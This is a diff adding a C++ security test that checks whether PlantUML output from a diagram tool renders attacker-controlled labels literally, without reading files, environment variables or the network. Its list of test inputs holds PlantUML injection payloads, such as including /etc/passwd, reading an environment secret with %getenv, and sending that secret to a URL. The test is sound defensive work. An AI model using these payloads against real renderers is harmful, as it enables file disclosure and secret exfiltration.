@@ -1,0 +1,402 @@
+// Model text tried as an attacker would on every PlantUML output: labels
+// and descriptions holding PlantUML's directives, functions and tags are
+// drawn by the real PlantUML (Debian's) as written, and nothing of a file,
+// the environment or the network reaches the picture. A loopback listener
+// stands for the network and a FIFO for a file that would block a reader:
+// PlantUML must open neither. All outputs go through one Java run, and one
+// more run goes through `diagram --format svg` itself.
+
+#include <arpa/inet.h>
+#include <fcntl.h>
+#include <gtest/gtest.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <atomic>
+#include <chrono>
+#include <cstdio>
+#include <fstream>
+#include <map>
+#include <memory>
+#include <mutex>
+#include <optional>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include "support/file_io.h"
+#include "support/process.h"
+#include "temp_dir.h"
+
+namespace trovlet {
+namespace {
+
+namespace fs = std::filesystem;
+
+const fs::path kJar = "/usr/share/plantuml/plantuml.jar";
+constexpr const char* kSecretName = "TROVLET_PROBE_SECRET";
+constexpr const char* kSecret = "s3cr3t-7f2a9c";
+
+std::string replace_all(std::string text, const std::string& from, const std::string& to) {
+  for (size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
+    text.replace(at, from.size(), to);
+  return text;
+}
+
+// Answers every connection on a loopback port with a 404 and keeps the
+// request lines; stops with the test.
+class LoopbackListener {
+ public:
+  LoopbackListener() {
+    fd_ = ::socket(AF_INET, SOCK_STREAM, 0);
+    sockaddr_in address{};
+    address.sin_family = AF_INET;
+    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t size = sizeof address;
+    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&address), size) != 0 || ::listen(fd_, 16) != 0 ||
+        ::getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &size) != 0)
+      return;
+    port_ = ntohs(address.sin_port);
+    thread_ = std::thread([this] { serve(); });
+  }
+  ~LoopbackListener() {
+    stop_ = true;
+    if (thread_.joinable()) thread_.join();
+    if (fd_ >= 0) ::close(fd_);
+  }
+
+  int port() const { return port_; }
+  std::vector<std::string> requests() {
+    std::lock_guard<std::mutex> lock(mutex_);
+    return requests_;
+  }
+
+ private:
+  void serve() {
+    while (!stop_) {
+      pollfd waiting{fd_, POLLIN, 0};
+      if (::poll(&waiting, 1, 50) <= 0) continue;
+      const int client = ::accept(fd_, nullptr, nullptr);
+      if (client < 0) continue;
+      std::string request(4096, '\0');
+      pollfd reading{client, POLLIN, 0};
+      ssize_t got = ::poll(&reading, 1, 1000) > 0 ? ::read(client, request.data(), request.size()) : 0;
+      request.resize(got > 0 ? static_cast<size_t>(got) : 0);
+      {
+        std::lock_guard<std::mutex> lock(mutex_);
+        requests_.push_back(request.substr(0, request.find('\r')));
+      }
+      const std::string answer = "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n";
+      [[maybe_unused]] ssize_t sent = ::write(client, answer.data(), answer.size());
+      ::close(client);
+    }
+  }
+
+  int fd_ = -1;
+  int port_ = 0;
+  std::atomic<bool> stop_{false};
+  std::thread thread_;
+  std::mutex mutex_;
+  std::vector<std::string> requests_;
+};
+
+// A FIFO that notes whether anyone opened it for reading, and then lets the
+// reader go (an end of file) instead of leaving it blocked.
+class WatchedFifo {
+ public:
+  explicit WatchedFifo(fs::path path) : path_(std::move(path)) {
+    if (::mkfifo(path_.c_str(), 0600) != 0) return;
+    thread_ = std::thread([this] {
+      while (!stop_) {
+        const int fd = ::open(path_.c_str(), O_WRONLY | O_NONBLOCK);
+        if (fd >= 0) {
+          opened_ = true;
+          ::close(fd);
+        }
+        std::this_thread::sleep_for(std::chrono::milliseconds(20));
+      }
+    });
+  }
+  ~WatchedFifo() {
+    stop_ = true;
+    if (thread_.joinable()) thread_.join();
+  }
+  const fs::path& path() const { return path_; }
+  bool opened() const { return opened_; }
+
+ private:
+  fs::path path_;
+  std::atomic<bool> stop_{false};
+  std::atomic<bool> opened_{false};
+  std::thread thread_;
+};
+
+// The texts of an SVG picture, entities decoded, runs of white space as one
+// space, one text a line.
+std::string shown_texts(const std::string& svg) {
+  std::string shown;
+  for (size_t at = svg.find("<text"); at != std::string::npos; at = svg.find("<text", at + 1)) {
+    const size_t open_end = svg.find('>', at);
+    if (open_end == std::string::npos || svg[open_end - 1] == '/') continue;
+    const size_t close = svg.find("</text>", open_end);
+    if (close == std::string::npos) break;
+    std::string text;
+    for (size_t i = open_end + 1; i < close; ++i) {
+      if (svg[i] != '&') {
+        text += svg[i];
+        continue;
+      }
+      const size_t semi = svg.find(';', i);
+      const std::string entity = svg.substr(i + 1, semi - i - 1);
+      static const std::map<std::string, std::string> named = {
+          {"lt", "<"}, {"gt", ">"}, {"amp", "&"}, {"quot", "\""}, {"apos", "'"}};
+      if (auto found = named.find(entity); found != named.end()) {
+        text += found->second;
+      } else if (!entity.empty() && entity[0] == '#') {
+        const unsigned long code = entity[1] == 'x' ? std::stoul(entity.substr(2), nullptr, 16) : std::stoul(entity.substr(1));
+        if (code == 0xA0) {
+          text += ' ';
+        } else if (code < 0x80) {
+          text += static_cast<char>(code);
+        } else if (code < 0x800) {
+          text += static_cast<char>(0xC0 | (code >> 6));
+          text += static_cast<char>(0x80 | (code & 0x3F));
+        } else if (code < 0x10000) {
+          text += static_cast<char>(0xE0 | (code >> 12));
+          text += static_cast<char>(0x80 | ((code >> 6) & 0x3F));
+          text += static_cast<char>(0x80 | (code & 0x3F));
+        } else {
+          text += static_cast<char>(0xF0 | (code >> 18));
+          text += static_cast<char>(0x80 | ((code >> 12) & 0x3F));
+          text += static_cast<char>(0x80 | ((code >> 6) & 0x3F));
+          text += static_cast<char>(0x80 | (code & 0x3F));
+        }
+      }
+      i = semi;
+    }
+    shown += replace_all(text, "\xC2\xA0", " ");
+    shown += '\n';
+  }
+  std::string squeezed;
+  for (char c : shown) {
+    if (c == ' ' && !squeezed.empty() && squeezed.back() == ' ') continue;
+    squeezed += c;
+  }
+  return squeezed;
+}
+
+// Each form PlantUML would read; "{port}" and "{fifo}" are filled in.
+const std::vector<std::string> kForms = {
+    "%getenv('TROVLET_PROBE_SECRET')",
+    "%date() and 100%",
+    "!include /etc/passwd",
+    "!include http://127.0.0.1:{port}/include?v=%getenv('TROVLET_PROBE_SECRET')",
+    "!include {fifo}",
+    "!includeurl http://127.0.0.1:{port}/includeurl",
+    "!pragma teoz true",
+    "!theme spacelab from http://127.0.0.1:{port}/themes",
+    "!define PAYLOAD stolen",
+    "@enduml",
+    "@startuml",
+    "end note",
+    "endnote",
+    "' a comment",
+    "/' a block",
+    "ends with a backslash \\",
+    "<img:/etc/passwd>",
+    "<img:http://127.0.0.1:{port}/image.png>",
+    "[[http://127.0.0.1:{port}/link]]",
+    "<U+0025>getenv('HOME')",
+};
+
+// Every diagram kind has something to draw; each label slot {Lnn} takes
+// one form, each description {D} all of them, one a line.
+constexpr const char* kModel = R"(actor Customer "{L00}"
+  description "{D}"
+actor Merchandiser "{L01}"
+extsystem PaymentProvider "{L02}"
+system Storefront "{L03}"
+  description "{D}"
+entity Order "{L04}"
+  description "{D}"
+{
+  id: Int @pk
+  total: Money
+  status: Enum(pending, paid) @default(pending)
+}
+entity Product "{L15}" {
+  id: Int @pk
+  name: String
+}
+usecase PlaceOrder "{L05}"
+  description "{D}"
+usecase PayOrder "{L06}"
+screen CartScreen "{L07}"
+api CreateOrder "{L08}"
+  method POST
+  path "/orders"
+event OrderPlaced "{L09}"
+event OrderPaid "{L10}"
+buc Checkout "{L11}"
+requirement Fast "{L12}"
+concept Cart "{L13}"
+permission Buy "{L14}"
+quality Usable "{L16}"
+location Store "{L17}"
+timing Nightly "{L18}"
+medium Web "{L19}"
+
+contains(Checkout, PlaceOrder)
+contains(Checkout, PayOrder)
+performs(Customer, PlaceOrder)
+performs(Customer, PayOrder)
+performs(Merchandiser, PlaceOrder)
+uses(Customer, PaymentProvider)
+owns(Storefront, Order)
+owns(Storefront, Product)
+contains(Storefront, CreateOrder)
+invokes(PlaceOrder, CreateOrder)
+displays(PlaceOrder, CartScreen)
+creates(CreateOrder, Order)
+creates(PlaceOrder, Order)
+reads(PlaceOrder, Product)
+reads(CreateOrder, Product)
+raises(PlaceOrder, OrderPlaced)
+raises(PayOrder, OrderPaid)
+triggers(OrderPlaced, PayOrder)
+updates(PayOrder, Order)
+relate(Order, Product, N:M)
+motivates(Fast, Checkout)
+transitions(Order.status, OrderPaid, pending -> paid)
+)";
+
+class PlantUmlHostile : public TempDirTest {
+ protected:
+  std::string fill(const std::string& form) const {
+    return replace_all(replace_all(form, "{port}", std::to_string(listener_.port())), "{fifo}", fifo_->path().string());
+  }
+
+  // The model with every label slot holding its form; `plain` puts plain
+  // words there instead (the baseline of the diff).
+  std::string model(bool plain) const {
+    std::string text = kModel;
+    std::string description = "A first line";
+    for (const std::string& form : kForms) description += "\n" + fill(form);
+    // A lone carriage return ends a line for PlantUML too, and blanks
+    // before a directive do not hide it.
+    description += "\nafter a return\r!include /etc/passwd\n  \t!include /etc/passwd\nPAYLOAD";
+    for (size_t i = 0; i < kForms.size(); ++i) {
+      char slot[8];
+      std::snprintf(slot, sizeof slot, "{L%02zu}", i);
+      text = replace_all(text, slot, plain ? "Plain " + std::to_string(i) : label(i));
+    }
+    return replace_all(text, "{D}", plain ? "Plain" : description);
+  }
+
+  std::string label(size_t i) const {
+    char tag[8];
+    std::snprintf(tag, sizeof tag, "H%02zu ", i);
+    return tag + fill(kForms[i]);
+  }
+
+  ProcessOutput trovlet(std::vector<std::string> args, std::vector<std::string> env = {}) {
+    ProcessRequest request;
+    request.program = TROVLET_BIN;
+    request.args = std::move(args);
+    request.cwd = dir_;
+    request.env = std::move(env);
+    Result<ProcessOutput> run = run_process(request);
+    EXPECT_TRUE(run.ok());
+    return run.ok() ? *run : ProcessOutput{};
+  }
+
+  // What no picture may hold, and what each must show.
+  void expect_literal(const std::string& name, const std::string& puml, const std::string& svg, bool notes) {
+    EXPECT_EQ(svg.find(kSecret), std::string::npos) << name << " shows the environment";
+    EXPECT_EQ(svg.find(passwd_line_), std::string::npos) << name << " shows /etc/passwd";
+    const std::string shown = shown_texts(svg);
+    for (size_t i = 0; i < kForms.size(); ++i) {
+      const std::string written = fill(kForms[i]);
+      // A label is drawn where the text declares it; a note line wherever
+      // descriptions are shown.
+      if (puml.find(label(i).substr(0, 4)) != std::string::npos)
+        EXPECT_NE(shown.find(label(i)), std::string::npos) << name << ": label " << label(i) << " is not drawn as written";
+      if (notes) EXPECT_NE(shown.find("\n" + written + "\n"), std::string::npos) << name << ": note line " << written;
+    }
+    if (notes) {
+      EXPECT_NE(shown.find("\nPAYLOAD\n"), std::string::npos) << name;
+      EXPECT_NE(shown.find("\nafter a return\n!include /etc/passwd\n"), std::string::npos) << name;
+    }
+  }
+
+  LoopbackListener listener_;
+  std::unique_ptr<WatchedFifo> fifo_;
+  std::string passwd_line_;
+};
+
+TEST_F(PlantUmlHostile, EveryTextIsDrawnAsWrittenAndNothingIsRead) {
+  if (!fs::exists(kJar)) GTEST_SKIP() << "Debian's plantuml is not installed";
+  std::optional<fs::path> java = find_on_path("java");
+  if (!java) GTEST_SKIP() << "no java on PATH";
+  ASSERT_NE(listener_.port(), 0);
+  fifo_ = std::make_unique<WatchedFifo>(dir_ / "blocking.fifo");
+  passwd_line_ = read_file("/etc/passwd").value_or("root:x:0:0");
+  passwd_line_ = passwd_line_.substr(0, passwd_line_.find('\n'));
+  ASSERT_FALSE(passwd_line_.empty());
+
+  fs::create_directories(dir_ / "base");
+  std::ofstream(dir_ / "m.trov") << model(false);
+  std::ofstream(dir_ / "base" / "m.trov") << model(true);
+
+  // Every PlantUML output: the nine kinds, the descriptions, the ER export.
+  std::vector<std::pair<std::string, std::vector<std::string>>> outputs;
+  for (const std::string kind : {"trov", "boundaryless-graph", "er", "state", "sequence", "event-flow", "business-area",
+                                 "technical-area", "diff"})
+    outputs.push_back({kind, {"diagram", "--kind", kind, "-o", "puml/" + kind, "m.trov"}});
+  outputs.back().second.insert(outputs.back().second.end(), {"--diff-base", "base/m.trov"});
+  outputs.push_back({"trov-notes", {"diagram", "--show-description", "-o", "puml/trov-notes", "m.trov"}});
+  outputs.push_back({"boundaryless-notes",
+                     {"diagram", "--kind", "boundaryless-graph", "--show-description", "-o", "puml/boundaryless-notes",
+                      "m.trov"}});
+  outputs.push_back({"plantuml-er", {"export", "--kind", "plantuml-er", "-o", "puml/plantuml-er.puml", "m.trov"}});
+  fs::create_directories(dir_ / "puml");
+  for (const auto& [name, args] : outputs) {
+    ProcessOutput run = trovlet(args);
+    ASSERT_EQ(run.status, 0) << name << ": " << run.err;
+  }
+
+  // One Java run for all of them, with the secret in its environment.
+  ProcessRequest request;
+  request.program = *java;
+  request.args = {"-Djava.awt.headless=true", "-jar", kJar.string(), "-tsvg", "-charset", "UTF-8",
+                  "-o", (dir_ / "svg").string()};
+  for (const auto& [name, args] : outputs) request.args.push_back((dir_ / "puml" / (name + ".puml")).string());
+  request.cwd = dir_;
+  request.env = {std::string(kSecretName) + "=" + kSecret};
+  Result<ProcessOutput> rendered = run_process(request);
+  ASSERT_TRUE(rendered.ok()) << rendered.error().message();
+  EXPECT_EQ(rendered->status, 0) << rendered->err;
+
+  for (const auto& [name, args] : outputs) {
+    const std::string puml = read_file(dir_ / "puml" / (name + ".puml")).value_or("");
+    Result<std::string> svg = read_file(dir_ / "svg" / (name + ".svg"));
+    ASSERT_TRUE(svg.ok()) << "no picture of " << name;
+    expect_literal(name, puml, *svg, name.find("notes") != std::string::npos);
+  }
+
+  // And through the command's own rendering.
+  ProcessOutput svg = trovlet({"diagram", "--show-description", "--format", "svg", "-o", "d", "m.trov"},
+                              {std::string(kSecretName) + "=" + kSecret});
+  ASSERT_EQ(svg.status, 0) << svg.err;
+  const std::string puml = read_file(dir_ / "puml" / "trov-notes.puml").value_or("");
+  expect_literal("diagram --format svg", puml, read_file(dir_ / "d.svg").value_or(""), true);
+
+  EXPECT_EQ(listener_.requests(), std::vector<std::string>{}) << "PlantUML reached the network";
+  EXPECT_FALSE(fifo_->opened()) << "PlantUML opened the FIFO";
+}
+
+}  // namespace
+}  // namespace trovlet
